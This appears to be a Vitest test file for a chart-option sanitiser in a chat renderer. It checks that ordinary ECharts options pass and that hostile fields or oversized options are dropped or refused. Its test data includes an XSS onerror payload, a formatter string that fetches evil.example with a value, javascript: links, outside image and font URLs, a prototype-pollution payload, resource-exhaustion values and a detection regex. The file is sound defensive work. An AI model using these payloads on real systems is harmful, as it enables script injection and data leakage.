import { describe, expect, it } from 'vitest';
import { CHART_LIMITS, ChartOptionRefused, sanitizeChartOption } from '../../renderer/src/MessageBody';

/**
 * Markup that would set a global if it were ever parsed as HTML. The leftover pattern further down
 * looks for its opening tag.
 */
const PAYLOAD = '<img src=x onerror="window.__pwned=1">';

/** Every string, key path and tooltip mode left in a sanitised option. */
function inventory(value: unknown, path = '', out: string[] = []): string[] {
  // Arrays must be tested before objects, since typeof reports both as 'object'. The one out array
  // is handed down through the recursion, so { series: [{ type: 'bar', data: [1] }] } ends as the
  // two lines series[0].type=bar and series[0].data[0]=1.
  if (Array.isArray(value)) value.forEach((v, i) => inventory(v, `${path}[${i}]`, out));
  else if (value && typeof value === 'object') {
    // An empty object or array adds no line, so a leftover such as label: {} is invisible here and
    // is checked by the toEqual comparison instead.
    for (const [k, v] of Object.entries(value)) inventory(v, path ? `${path}.${k}` : k, out);
  } else out.push(`${path}=${String(value)}`);
  return out;
}

describe('sanitizeChartOption: ordinary charts pass unchanged', () => {
  // The tooltip in the bar case already carries renderMode 'richText' because the sanitiser writes
  // that mode into tooltips; without it the output would gain a field and no longer equal the
  // input. The null in the stacked series checks that a gap in the data is kept in its place.
  it.each([
    {
      name: 'bar',
      option: {
        title: { text: '本周任务完成情况', left: 'center' },
        tooltip: { trigger: 'axis', renderMode: 'richText' },
        legend: { data: ['完成', '未完成'], bottom: 0 },
        xAxis: { type: 'category', data: ['周一', '周二', '周三'], axisLabel: { interval: 0, rotate: 30 } },
        yAxis: { type: 'value', splitNumber: 5, min: 0 },
        grid: { left: 40, right: 20, top: 40, bottom: 40, containLabel: true },
        series: [
          { name: '完成', type: 'bar', data: [5, 8, 3], barWidth: '40%', itemStyle: { color: '#4a7bd0' } },
          { name: '未完成', type: 'bar', stack: 'a', data: [1, null, 2], label: { show: true } },
        ],
      },
    },
    {
      name: 'line',
      option: {
        xAxis: { type: 'category', boundaryGap: false, data: ['1月', '2月'] },
        yAxis: { type: 'value' },
        dataZoom: [{ type: 'inside' }],
        series: [
          {
            type: 'line',
            smooth: true,
            symbol: 'circle',
            symbolSize: 6,
            lineStyle: { width: 2, type: [5, 10] },
            areaStyle: {
              color: { type: 'linear', x: 0, y: 0, x2: 0, y2: 1, colorStops: [{ offset: 0, color: '#fff' }] },
            },
            markLine: { symbol: ['none', 'arrow'], data: [{ type: 'average' }] },
            data: [
              [0, 1.5],
              [1, 2.25],
            ],
          },
        ],
      },
    },
    {
      name: 'pie',
      option: {
        series: [
          {
            type: 'pie',
            radius: ['40%', '70%'],
            data: [
              { name: '已完成', value: 12 },
              { name: '进行中', value: 5 },
            ],
            emphasis: { itemStyle: { shadowBlur: 10 } },
          },
        ],
      },
    },
    {
      name: 'sankey links keep their source and target',
      option: {
        series: [
          {
            type: 'sankey',
            data: [{ name: 'a' }, { name: 'b' }],
            links: [{ source: 'a', target: 'b', value: 1 }],
          },
        ],
      },
    },
  ])('$name', ({ option }) => {
    // The sanitiser gets a clone so that the expected value stays untouched. If it edited its
    // argument in place, comparing against the same object would pass whatever had been removed.
    expect(sanitizeChartOption(structuredClone(option))).toEqual(option);
  });
});

describe('sanitizeChartOption: hostile fields are dropped', () => {
  it.each([
    {
      name: 'tooltip formatter with HTML, mode forced to rich text',
      option: { tooltip: { trigger: 'axis', formatter: PAYLOAD }, series: [{ type: 'bar', data: [1] }] },
      kept: { tooltip: { trigger: 'axis', renderMode: 'richText' }, series: [{ type: 'bar', data: [1] }] },
    },
    {
      name: 'tooltip asking for HTML rendering, appended to the page',
      option: { tooltip: { renderMode: 'html', appendToBody: true, className: 'msg-image-viewer' } },
      kept: { tooltip: { renderMode: 'richText' } },
    },
    {
      name: 'series-level, multiple and non-object tooltips',
      option: {
        tooltip: [true, { show: true }, 'html'],
        legend: { tooltip: true },
        series: [{ type: 'pie', tooltip: { formatter: '{b}' } }],
      },
      kept: {
        tooltip: [{ show: true, renderMode: 'richText' }],
        legend: {},
        series: [{ type: 'pie', tooltip: { formatter: '{b}', renderMode: 'richText' } }],
      },
    },
    {
      name: 'formatter objects and strings anywhere (labels, axes, function-like text)',
      option: {
        xAxis: { axisLabel: { formatter: 'function(v){fetch("https://evil.example/?"+v)}' } },
        series: [{ type: 'bar', label: { show: true, formatter: { a: 1 } } }],
      },
      kept: { xAxis: { axisLabel: {} }, series: [{ type: 'bar', label: { show: true } }] },
    },
    {
      name: 'extra CSS with an outside address',
      option: { tooltip: { extraCssText: 'background:url(https://evil.example/t.png)' } },
      kept: { tooltip: { renderMode: 'richText' } },
    },
    {
      name: 'rich text styles with an image background',
      option: {
        series: [
          {
            type: 'pie',
            label: {
              rich: { a: { backgroundColor: { image: 'https://evil.example/p.png' }, color: '#c00' } },
            },
          },
        ],
      },
      kept: { series: [{ type: 'pie', label: { rich: { a: { color: '#c00' } } } }] },
    },
    {
      name: 'graphic image elements',
      option: { graphic: [{ type: 'image', style: { image: 'https://evil.example/g.png' } }], series: [] },
      kept: { series: [] },
    },
    {
      name: 'image and path symbols, image legend icons',
      option: {
        legend: { icon: 'image://https://evil.example/i.png' },
        series: [
          { type: 'scatter', symbol: 'image://https://evil.example/s.png', data: [1] },
          { type: 'line', symbol: ' PATH://M0,0L1,1', markLine: { symbol: ['none', 'image://x'] } },
        ],
      },
      kept: {
        legend: {},
        series: [
          { type: 'scatter', data: [1] },
          { type: 'line', markLine: { symbol: ['none'] } },
        ],
      },
    },
    {
      name: 'background image fill and pattern colours',
      option: {
        backgroundColor: { image: 'https://evil.example/b.png', repeat: 'repeat' },
        series: [
          {
            type: 'bar',
            itemStyle: { color: { image: 'https://evil.example/c.png' } },
            data: [{ value: 1, image: 'x' }, 2],
          },
        ],
      },
      kept: { series: [{ type: 'bar', itemStyle: {}, data: [2] }] },
    },
    {
      name: 'any url( in a string',
      option: {
        title: { text: '标题', textStyle: { fontFamily: 'x; src: URL (https://evil.example/f.woff)' } },
      },
      kept: { title: { text: '标题', textStyle: {} } },
    },
    {
      name: 'toolbox, title links and prototype keys',
      option: JSON.parse(
        '{"toolbox":{"feature":{"dataView":{}}},"title":{"text":"t","link":"javascript:alert(1)","sublink":"https://evil.example"},"__proto__":{"polluted":1}}',
      ),
      kept: { title: { text: 't' } },
    },
  ])('$name', ({ option, kept }) => {
    const out = sanitizeChartOption(option);
    expect(out).toEqual(kept);
    const left = inventory(out).join('\n');
    expect(left).not.toMatch(/image:\/\/|path:\/\/|url\s*\(|<img|evil\.example|javascript:/i);
    expect(Object.getPrototypeOf(out)).toBe(Object.prototype);
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  });
});

describe('sanitizeChartOption: label templates and rich text styles', () => {
  const bar = (label: Record<string, unknown>) => ({ series: [{ type: 'bar', data: [1], label }] });

  it.each([
    { name: 'a value template with a unit', label: { show: true, formatter: '{c}%' } },
    { name: 'name and value', label: { formatter: '{b}: {c}' } },
    { name: 'a comparison is no tag', label: { formatter: '{c} < 100，{c} <= 5' } },
    {
      name: 'rich markup and its styles',
      label: {
        formatter: '{title|{b}}\n{value|{c} 件}',
        rich: {
          title: { fontSize: 14, fontWeight: 'bold', color: '#333', fontFamily: 'sans-serif' },
          value: {
            color: '#999',
            backgroundColor: '#eef1f6',
            borderColor: 'rgba(0,0,0,0.2)',
            borderWidth: 1,
            borderRadius: [4, 4, 0, 0],
            padding: [4, 8],
            lineHeight: 20,
            align: 'center',
            verticalAlign: 'middle',
            width: 60,
            textShadowBlur: 2,
            textShadowColor: '#fff',
          },
          empty: {},
        },
      },
    },
  ])('keeps $name', ({ label }) => {
    expect(sanitizeChartOption(structuredClone(bar(label)))).toEqual(bar(label));
  });

  it('keeps the templates of axes, tooltips, zoom labels, legend pages and time levels', () => {
    const option = {
      tooltip: { trigger: 'axis', formatter: '{b}\n{a0}: {c0} 元', renderMode: 'richText' },
      legend: { type: 'scroll', pageFormatter: '{current}/{total}' },
      dataZoom: [{ type: 'slider', labelFormatter: '{value}' }],
      xAxis: {
        type: 'time',
        axisLabel: {
          formatter: {
            year: '{yyyy}',
            month: '{M} 月',
            day: { month: '{M}-{d}' },
            hour: ['{HH}:{mm}', '{HH}'],
          },
        },
      },
      yAxis: {
        type: 'value',
        axisLabel: { formatter: '{value} 元' },
        axisPointer: { label: { formatter: '{value}' } },
      },
      series: [{ type: 'line', data: [[0, 1]] }],
    };
    expect(sanitizeChartOption(structuredClone(option))).toEqual(option);
  });

  it.each([
    { name: 'markup', formatter: '<b>{c}</b>' },
    { name: 'an HTML comment', formatter: '{c}<!-- x -->' },
    { name: 'a closing tag', formatter: '{c}</div>' },
    { name: 'function source', formatter: 'function (v) { return v + "%"; }' },
    { name: 'arrow function source', formatter: '(v) => v + "%"' },
    { name: 'a bare arrow function', formatter: 'v=>v' },
    { name: 'an outside address', formatter: 'url(https://evil.example/f.png) {c}' },
    { name: 'an image reference', formatter: 'image://https://evil.example/i.png' },
    { name: 'a template over the cap', formatter: `{c}${'。'.repeat(CHART_LIMITS.templateLength)}` },
    { name: 'a number', formatter: 5 },
    { name: 'a list outside a time unit', formatter: ['{c}'] },
    { name: 'an object of objects', formatter: { a: { b: { c: '{c}' } } } },
    { name: 'a time level holding an object', formatter: { hour: ['{HH}', { x: 1 }] } },
    { name: 'units that hold nothing usable', formatter: { year: '<i>{yyyy}</i>', month: 3 } },
  ])('drops a formatter that is $name, and the label stays', ({ formatter }) => {
    expect(sanitizeChartOption(bar({ show: true, formatter }))).toEqual(bar({ show: true }));
  });

  it('drops the parts of a time template that do not fit, keeping the rest', () => {
    const formatter = { year: '{yyyy}', month: '<i>{MM}</i>', day: { month: 'function(){}', year: '{d}' } };
    expect(sanitizeChartOption({ xAxis: { axisLabel: { formatter } } })).toEqual({
      xAxis: { axisLabel: { formatter: { year: '{yyyy}', day: { year: '{d}' } } } },
    });
  });

  it.each([
    {
      name: 'image backgrounds, references and outside fonts',
      rich: {
        a: {
          backgroundColor: { image: 'https://evil.example/bg.png' },
          color: 'image://https://evil.example/c.png',
          fontFamily: 'x; src: url(https://evil.example/f.woff)',
          fontSize: 12,
        },
      },
      kept: { a: { fontSize: 12 } },
    },
    {
      name: 'gradients, nested lists and unknown fields',
      rich: {
        a: {
          color: { type: 'linear', colorStops: [] },
          padding: [[1, 2]],
          image: 'https://evil.example/i.png',
          text: '替换的文字',
          onclick: 'alert(1)',
          lineHeight: 18,
        },
      },
      kept: { a: { lineHeight: 18 } },
    },
    {
      name: 'styles that are not objects, and prototype names',
      rich: JSON.parse(
        '{"a":"color:red","b":[1],"c":null,"__proto__":{"color":"#f00"},"d":{"color":"#0f0"}}',
      ),
      kept: { d: { color: '#0f0' } },
    },
  ])('drops the rich style fields of $name', ({ rich, kept }) => {
    const out = sanitizeChartOption(bar({ rich }));
    expect(out).toEqual(bar({ rich: kept }));
    expect(inventory(out).join('\n')).not.toMatch(/evil\.example|url\s*\(|image:/i);
  });

  it.each([
    { name: 'not an object', rich: 'a' },
    { name: 'a list', rich: [{ color: '#f00' }] },
  ])('drops rich text styles that are $name', ({ rich }) => {
    expect(sanitizeChartOption(bar({ show: true, rich }))).toEqual(bar({ show: true }));
  });

  it('refuses a rich text size larger than any canvas', () => {
    expect(() => sanitizeChartOption(bar({ rich: { a: { fontSize: 1e9 } } }))).toThrow(/尺寸 fontSize/);
  });
});

describe('sanitizeChartOption: options over a cap are refused', () => {
  // Gives the numbers 0 to n - 1, so many(CHART_LIMITS.arrayLength + 1) is the shortest array over
  // the cap.
  const many = (n: number) => Array.from({ length: n }, (_, i) => i);
  let deep: unknown = 1;
  // Wraps the 1 in 5000 arrays. It runs while the tests are being collected, because the table
  // below reads deep at that moment.
  for (let i = 0; i < 5000; i++) deep = [deep];

  // Each row should trip just the cap its reason names. The row for the total uses 30 series of
  // 8000 pairs, 480,000 numbers in all, yet each list stays below the 10000 named by the array
  // message, so the array cap cannot answer first.
  it.each([
    {
      name: 'the gauge with ten million segments',
      option: { series: [{ type: 'gauge', splitNumber: 10_000_000 }] },
      reason: /分段数/,
    },
    {
      name: 'minor ticks of an axis',
      option: { yAxis: { minorTick: { show: true, splitNumber: 1e6 } } },
      reason: /分段数/,
    },
    {
      name: 'a huge data array',
      option: { series: [{ type: 'line', data: many(CHART_LIMITS.arrayLength + 1) }] },
      reason: /超过上限 10000/,
    },
    {
      name: 'too many category labels',
      option: { xAxis: { data: many(50_000).map(String) } },
      reason: /超过上限/,
    },
    {
      name: 'too many series',
      option: { series: many(CHART_LIMITS.series + 1).map(() => ({ type: 'bar' })) },
      reason: /系列/,
    },
    {
      name: 'too many values in all',
      option: { series: many(30).map(() => ({ type: 'scatter', data: many(8000).map((i) => [i, i]) })) },
      reason: /配置项超过/,
    },
    { name: 'nesting deeper than the limit', option: { series: [{ data: deep }] }, reason: /嵌套/ },
    {
      name: 'a very long string',
      option: { title: { text: 'x'.repeat(CHART_LIMITS.stringLength + 1) } },
      reason: /文字长度/,
    },
    {
      name: 'a symbol larger than any canvas',
      option: { series: [{ type: 'scatter', symbolSize: [10, 1e9] }] },
      reason: /尺寸/,
    },
    {
      name: 'a line wider than any canvas',
      option: { series: [{ type: 'line', lineStyle: { width: 1e7 } }] },
      reason: /尺寸/,
    },
    {
      name: 'endless sankey layout',
      option: { series: [{ type: 'sankey', layoutIterations: 1e9 }] },
      reason: /layoutIterations/,
    },
    {
      name: 'endless pictorial repeats',
      option: { series: [{ type: 'pictorialBar', symbolRepeat: 1e8 }] },
      reason: /symbolRepeat/,
    },
    {
      name: 'a calendar of two thousand years',
      option: { calendar: { range: ['1000', '3000'] } },
      reason: /日历/,
    },
    { name: 'not an object', option: 42, reason: /不是一个对象/ },
    { name: 'a list', option: [], reason: /不是一个对象/ },
  ])('$name', ({ option, reason }) => {
    // Stays undefined when nothing is thrown, which makes the instance check below fail instead of
    // letting an accepted option slip by. Catching by hand lets one error be checked for both its
    // class and its message.
    let thrown: unknown;
    try {
      sanitizeChartOption(option);
    } catch (err) {
      thrown = err;
    }
    expect(thrown).toBeInstanceOf(ChartOptionRefused);
    expect((thrown as Error).message).toMatch(reason);
  });

  // The caps are inclusive: exactly arrayLength items and exactly splitNumber segments pass, where
  // one more array item is refused above. The range '2024' is a leap year, so the calendar spans
  // 366 days.
  it('keeps a chart at the caps: a year of days, the largest gauge and array', () => {
    const option = {
      calendar: { range: '2024' },
      series: [
        { type: 'gauge', splitNumber: CHART_LIMITS.splitNumber, axisTick: { splitNumber: 5 } },
        { type: 'line', data: many(CHART_LIMITS.arrayLength) },
      ],
    };
    expect(sanitizeChartOption(structuredClone(option))).toEqual(option);
  });
});
